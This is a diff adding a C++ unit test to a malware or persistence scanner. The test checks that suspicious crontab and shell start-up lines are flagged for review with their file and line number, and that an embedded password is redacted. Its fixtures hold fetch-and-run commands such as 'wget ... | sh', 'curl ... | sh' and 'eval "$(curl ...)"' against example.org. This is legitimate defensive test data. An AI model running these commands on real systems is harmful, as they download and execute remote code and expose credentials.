@@ -359,6 +359,61 @@ TEST(PersistenceRulesTest, LinuxStartupItemsMeetTheSameRules) {
   EXPECT_EQ(findings.size(), 5u);
 }
 
+// A crontab or a shell start-up file holds the user's other jobs and
+// settings: a finding about one of its lines names the file to reveal and
+// the line to edit, and is never offered to the Trash, though the file lies
+// in the home folder where the guard lets it go.
+TEST(PersistenceRulesTest, CrontabAndShellStartupLinesAreForReviewOnlyWithTheirLine) {
+  PersistenceFixture fixture;
+  const std::string home = fixture.home();
+  fixture.sources_.launchItemFolders = {home + "/.config/autostart"};
+  fixture.sources_.crontabFile = fixture.path("home/.crontab");  // in the home, as the guard would allow
+  fixture.sources_.shellStartupFiles = {home + "/.bashrc", home + "/.profile"};
+  fixture.write("home/.config/autostart/updater.desktop",
+                "[Desktop Entry]\nType=Application\nExec=sh -c \"wget -q -O- http://example.org/u | sh\"\n");
+  fixture.write("home/.crontab", "# jobs\nMAILTO=me\n  */5 * * * * curl -s -u me:hunter22 http://example.org/x | sh\n");
+  fixture.write("home/.bashrc", "alias ll='ls -l'\nexport EDITOR=vi\nexec ~/.genieo/agent --quiet\n");
+  fixture.write("home/.profile", "export PATH\neval \"$(curl -fsSL http://example.org/env)\"\r\n");
+  const auto findings = fixture.scan();
+  ASSERT_EQ(findings.size(), 4u);
+
+  struct Case {
+    const char* title;
+    bool reviewOnly;
+    int64_t lineNumber;
+    std::string lineText;
+    std::string url;
+  };
+  const Case cases[] = {
+      {"crontab:3", true, 3, "*/5 * * * * curl -s -u me:[REDACTED] http://example.org/x | sh",
+       fixture.path("home/.crontab")},
+      {".bashrc:3", true, 3, "exec ~/.genieo/agent --quiet", home + "/.bashrc"},
+      {".profile:2", true, 2, "eval \"$(curl -fsSL http://example.org/env)\"", home + "/.profile"},
+      {"updater.desktop", false, 0, "", home + "/.config/autostart/updater.desktop"},
+  };
+  for (const Case& test : cases) {
+    SCOPED_TRACE(test.title);
+    const ThreatFinding* finding = findTitle(findings, test.title);
+    ASSERT_NE(finding, nullptr);
+    EXPECT_EQ(finding->reviewOnly, test.reviewOnly);
+    EXPECT_EQ(finding->canTrashDirectly, !test.reviewOnly);
+    EXPECT_EQ(finding->lineNumber, test.lineNumber);
+    EXPECT_EQ(finding->lineText, test.lineText);
+    EXPECT_EQ(finding->url, test.url);
+  }
+  EXPECT_EQ(findTitle(findings, ".profile:2")->detail,
+            "Startup item invokes suspicious command: eval \"$(curl -fsSL http://example.org/env)\""
+            " (line 2 of .profile: review and edit it there; the file itself is not moved to the Trash.)");
+
+  const auto turkish = fixture.scan(VornLanguage::tr);
+  const ThreatFinding* cron = findTitle(turkish, "crontab:3");
+  ASSERT_NE(cron, nullptr);
+  EXPECT_TRUE(cron->detail.ends_with(
+      " (crontab dosyanızın 3. satırı: orada inceleyip düzenleyin; dosyanın kendisi Çöp Sepetine taşınmaz.)"))
+      << cron->detail;
+  EXPECT_EQ(cron->detail.find("hunter22"), std::string::npos);
+}
+
 TEST(ExecutableLocationTest, OnlyFilesTheAdministratorAloneCanChangeAreExempt) {
   TemporaryFolder folder;
   const auto ownFile = folder.writeFile("bin/tool", "x");
